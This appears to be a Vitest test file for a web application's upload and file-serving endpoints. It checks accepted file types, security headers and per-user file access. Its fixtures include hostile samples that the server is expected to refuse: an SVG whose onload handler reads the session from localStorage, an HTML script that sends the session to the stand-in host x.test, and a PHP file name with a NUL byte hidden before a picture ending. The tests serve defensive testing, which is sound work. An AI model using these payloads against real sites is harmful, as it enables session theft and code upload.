// @vitest-environment node
// What users may put into the file folders and how the folders answer: the kinds of file the
// upload services take, a topic video's poster and a challenge's picture, the headers that keep a
// file from running as a page of the site, and who may fetch a file.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { serverConfig, startDemoServer, type DemoServer } from './app';
import { envelopeCipher } from './envelope';
import { SESSION_COOKIE } from './session';
import { fileCookie, postCommand, signedInValues } from './test/envelope';
import { REFUSED_FILE, tempFiles } from './upload';
import { topicsOf } from './services/interacaotopico/seed';

let demo: DemoServer;
beforeAll(async () => {
  demo = await startDemoServer({ quiet: true });
});
afterAll(() => demo.close());

interface Part {
  name: string;
  type: string;
  content: string;
}

/**
 * Posts one file as the upload widget does (the file first, the sign-in values after it), written
 * by hand so that the name reaches the server byte for byte.
 */
async function upload(service: string, user: number, file: Part): Promise<Record<string, unknown>> {
  const b = 'xUploadBoundary7';
  const field = (k: string, v: string) =>
    `--${b}\r\nContent-Disposition: form-data; name="${k}"\r\n\r\n${v}\r\n`;
  // the user's own account: parceiro works in the distribution account only
  const values = signedInValues(demo, user, demo.data.users.find((u) => u.idUser === user)!.last_account);
  const body = Buffer.concat([
    Buffer.from(
      `--${b}\r\nContent-Disposition: form-data; name="file"; filename="${file.name}"\r\nContent-Type: ${file.type}\r\n\r\n`,
      'latin1',
    ),
    Buffer.from(file.content, 'latin1'),
    Buffer.from(
      '\r\n' +
        Object.entries(values)
          .map(([k, v]) => field(k, v))
          .join('') +
        `--${b}--\r\n`,
    ),
  ]);
  const res = await fetch(`${demo.url}ws-private/${service}.json`, {
    method: 'POST',
    headers: { 'Content-Type': `multipart/form-data; boundary=${b}` },
    body,
  });
  return JSON.parse(await res.text()) as Record<string, unknown>;
}

const uploadedName = (r: Record<string, unknown>) =>
  ((r.file ?? (r.files as unknown[] | undefined)?.[0]) as { name: string }).name;

const SVG = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.session)"/>';
const PAGE = '<!doctype html><script>fetch("//x.test/?" + localStorage.session)</script>';

describe('what an upload service takes', () => {
  it.each<[string, Part, boolean]>([
    [
      'a PDF, its ending in capitals',
      { name: 'Nota.PDF', type: 'application/pdf', content: '%PDF-1.4' },
      true,
    ],
    ['a text that begins as markup', { name: 'notas.txt', type: 'text/plain', content: '<b>ok</b>' }, true],
    ['an SVG picture', { name: 'capa.svg', type: 'image/svg+xml', content: SVG }, false],
    ['a page', { name: 'capa.html', type: 'text/html', content: PAGE }, false],
    ['a program', { name: 'setup.exe', type: 'application/octet-stream', content: 'MZ' }, false],
    ['a script', { name: 'index.php', type: 'application/x-php', content: '<?php' }, false],
    [
      'a script named with a NUL before a picture ending',
      { name: 'x.php\0.jpg', type: 'image/jpeg', content: '<?php' },
      false,
    ],
    ['a name without an ending', { name: 'LEIAME', type: 'application/octet-stream', content: 'x' }, false],
    ['a picture declared as a page', { name: 'foto.jpg', type: 'text/html', content: 'x' }, false],
    ['a picture that is an SVG', { name: 'foto.png', type: 'image/png', content: ' \r\n' + SVG }, false],
    [
      'a picture that is a page after a byte-order mark',
      { name: 'foto.jpg', type: 'image/jpeg', content: '\xef\xbb\xbf' + PAGE },
      false,
    ],
  ])('%s: %s', async (_n, file, taken) => {
    const before = tempFiles(demo);
    const r = await upload('demo/upload', 1, file);
    if (taken) {
      expect(r.success).toBe(true);
      expect(tempFiles(demo)).toHaveLength(before.length + 1);
    } else {
      expect(r).toEqual({ success: false, fatalException: REFUSED_FILE });
      expect(tempFiles(demo)).toEqual(before);
    }
  });

  it("takes only the service's own kinds: a PDF for an invoice, a topic's kinds for a post", async () => {
    const picture = { name: 'foto.png', type: 'image/png', content: 'PNG' };
    expect((await upload('gubtwq/upload', 3, picture)).success).toBe(false);
    expect(
      (await upload('gubtwq/upload', 3, { name: 'nota.pdf', type: 'application/pdf', content: '%PDF' }))
        .success,
    ).toBe(true);
    expect((await upload('interacaotopico/upload', 2, picture)).success).toBe(true);
    expect(
      (
        await upload('interacaotopico/upload', 2, {
          name: 'planilha.xlsx',
          type: 'application/octet-stream',
          content: 'PK',
        })
      ).success,
    ).toBe(false);
  });
});

describe("a topic video's poster", () => {
  it('is a picture: an SVG or a page is refused as a file, and another file is no poster', async () => {
    for (const name of ['capa.svg', 'capa.html'])
      expect(
        await upload('interacaotopico/upload', 2, { name, type: 'image/svg+xml', content: SVG }),
      ).toEqual({
        success: false,
        fatalException: REFUSED_FILE,
      });
    // topic 8 takes pictures, videos and PDFs
    const video = uploadedName(
      await upload('interacaotopico/upload', 2, { name: 'visita.mp4', type: 'video/mp4', content: 'ftyp' }),
    );
    const pdf = uploadedName(
      await upload('interacaotopico/upload', 2, {
        name: 'roteiro.pdf',
        type: 'application/pdf',
        content: '%PDF',
      }),
    );
    const r = await postCommand(demo, 'interacaotopico/interacaotopico', 'insert_update_post', {
      ...signedInValues(demo, 2, 1),
      idInteracaoTopico: '8',
      texto: '<p>Visita à fábrica</p>',
      mentions: '[]',
      texted: '',
      postMidias: JSON.stringify([
        { id: '1', filename: video, anexoNome: 'visita.mp4', video: 1, thumb: pdf },
      ]),
    });
    expect(r.success).toBe(true);
    const id = (r.interacaoPost as { idInteracaoPost: number }).idInteracaoPost;
    const saved = () => topicsOf(demo.data).posts.find((p) => p.idInteracaoPost === id)!.midias[0];
    expect(saved().thumb).toBe('');
    expect(tempFiles(demo)).toContain(pdf);
    // a new poster for the kept video, in an edit: the same check
    const edit = await postCommand(demo, 'interacaotopico/interacaotopico', 'insert_update_post', {
      ...signedInValues(demo, 2, 1),
      idInteracaoTopico: '8',
      idInteracaoPost: String(id),
      texto: '<p>Visita à fábrica</p>',
      mentions: '[]',
      texted: '',
      postMidias: '[]',
      midiasLinks: JSON.stringify([
        { idInteracaoPostMidia: String(saved().idInteracaoPostMidia), thumb: pdf },
      ]),
      removedPostMidias: '[]',
    });
    expect(edit.success).toBe(true);
    expect(saved().thumb).toBe('');
    // the video itself is served, and as what it is
    const res = await fetch(`${demo.url}arquivos/interacao/8/post/${id}/${video}`, {
      headers: fileCookie(demo, 2),
    });
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toBe('video/mp4');
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    expect(res.headers.get('content-security-policy')).toBe("default-src 'none'");
  });
});

describe("a challenge's picture", () => {
  const challenge = (newImage: string) =>
    postCommand(demo, 'dqxfabricaideias/dqxfabricaideias', 'insert_update_campaign', {
      ...signedInValues(demo, 1, 1),
      fTitulo: 'Menos papel',
      fDescricao: 'Ideias para imprimir menos.',
      fTemaAbordado: 'Linha Nuvrel',
      fAtivo: '1',
      newImage,
    });

  it('is a JPEG or PNG picture', async () => {
    expect(
      (
        await upload('dqxfabricaideias/upload', 1, {
          name: 'desafio.svg',
          type: 'image/svg+xml',
          content: SVG,
        })
      ).success,
    ).toBe(false);
    const pdf = uploadedName(
      await upload('dqxfabricaideias/upload', 1, {
        name: 'desafio.pdf',
        type: 'application/pdf',
        content: '%PDF',
      }),
    );
    expect((await challenge(pdf)).success).toBe(false);
    const png = uploadedName(
      await upload('dqxfabricaideias/upload', 1, { name: 'desafio.png', type: 'image/png', content: 'PNG' }),
    );
    expect((await challenge(png)).success).toBe(true);
  });

  it('a seeded SVG is given as a download that runs nothing, and shows as a picture only', async () => {
    const res = await fetch(`${demo.url}arquivos/dqxfabricaideias/desafios/desafio-papel.svg`, {
      headers: fileCookie(demo, 1),
    });
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toBe('image/svg+xml');
    expect(res.headers.get('content-disposition')).toMatch(/^attachment\b/);
    expect(res.headers.get('content-security-policy')).toBe("default-src 'none'");
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
  });
});

describe('the answers of the server', () => {
  it.each([
    ['the connection probe', () => fetch(`${demo.url}checkconnection`)],
    [
      'a command reply',
      () =>
        fetch(`${demo.url}ws-private/app/login.json`, {
          method: 'POST',
          body: new URLSearchParams({ appData: 'x' }),
        }),
    ],
    [
      'an upload reply',
      () => fetch(`${demo.url}ws-private/demo/upload.json`, { method: 'POST', body: new FormData() }),
    ],
    ['an unknown address', () => fetch(`${demo.url}nada/aqui`)],
    ['a refused file', () => fetch(`${demo.url}arquivos/timeline/101/midias/video-abertura.webm`)],
  ])('forbid type sniffing: %s', async (_n, call) => {
    expect((await call()).headers.get('x-content-type-options')).toBe('nosniff');
  });

  it.each([
    ['a feed video', 'arquivos/timeline/101/midias/video-abertura.webm', 1, 'inline'],
    ['an announcement picture', 'arquivos/splash/1.svg', 1, 'attachment'],
    ['a sales receipt drawn as SVG', 'arquivos/qyvujv20balcvendas/cupons/cupom-1.svg', 3, 'attachment'],
    ['an invoice PDF', 'arquivos/gubtwq/invoices/invoice-1.pdf', 3, null],
  ])('give %s as a file that runs nothing', async (_n, path, user, kind) => {
    const res = await fetch(demo.url + path, { headers: fileCookie(demo, user) });
    expect(res.status).toBe(200);
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    expect(res.headers.get('content-security-policy')).toMatch(/^default-src 'none'(;|$)/);
    const disposition = res.headers.get('content-disposition');
    if (kind === null) expect(disposition).toBeNull();
    else expect(disposition ?? 'inline').toMatch(new RegExp('^' + kind + '\\b'));
  });
});

describe('who may fetch a file', () => {
  it.each<[string, string, number, number]>([
    ['an invoice PDF (its submitter)', 'arquivos/gubtwq/invoices/invoice-1.pdf', 3, 2],
    ["a request's picture (its requester)", 'arquivos/solicitacao/5208/fachada-5208.jpg', 2, 1],
    [
      'a pending topic post picture (its author)',
      'arquivos/interacao/1/post/102/thumbs/equipe-campinas.jpg',
      2,
      1,
    ],
    ['a sales receipt (its clerk)', 'arquivos/qyvujv20balcvendas/cupons/cupom-1.svg', 3, 2],
    ['a feed video (any signed-in user)', 'arquivos/timeline/101/midias/video-abertura.webm', 1, 0],
  ])('%s: refused without a session and to another user', async (_n, path, owner, other) => {
    const get = (headers: Record<string, string> = {}) =>
      fetch(demo.url + path, { headers }).then((r) => r.status);
    expect(await get()).toBe(403);
    expect(await get({ cookie: `${SESSION_COOKIE}=${'0'.repeat(32)}` })).toBe(403);
    if (other) expect(await get(fileCookie(demo, other))).toBe(403);
    expect(await get(fileCookie(demo, owner))).toBe(200);
  });

  it("the programme's manager sees every invoice", async () => {
    const res = await fetch(demo.url + 'arquivos/gubtwq/invoices/invoice-1.pdf', {
      headers: fileCookie(demo, 1),
    });
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toBe('application/pdf');
  });

  it('the session of a signed-in call reaches the file folders as a cookie of theirs only', async () => {
    const values = signedInValues(demo, 2, 1);
    const res = await fetch(`${demo.url}ws-private/app/alerta.json`, {
      method: 'POST',
      headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
      body: new URLSearchParams({ appData: 'x' }),
    });
    expect(res.headers.get('set-cookie')).toBeNull();
    const cipher = envelopeCipher(serverConfig.cipherKey);
    const signed = await fetch(`${demo.url}ws-private/app/alerta.json`, {
      method: 'POST',
      headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
      body: new URLSearchParams({
        appData: cipher.e(JSON.stringify({ cmd: 'get_user_alerts_count', values })),
      }),
    });
    const cookie = signed.headers.get('set-cookie')!;
    expect(cookie).toBe(`${SESSION_COOKIE}=${values.token}; Path=/arquivos/; HttpOnly; SameSite=Lax`);
    const picture = await fetch(demo.url + 'arquivos/solicitacao/5208/fachada-5208.jpg', {
      headers: { cookie: cookie.split(';')[0] },
    });
    expect(picture.status).toBe(200);
  });
});
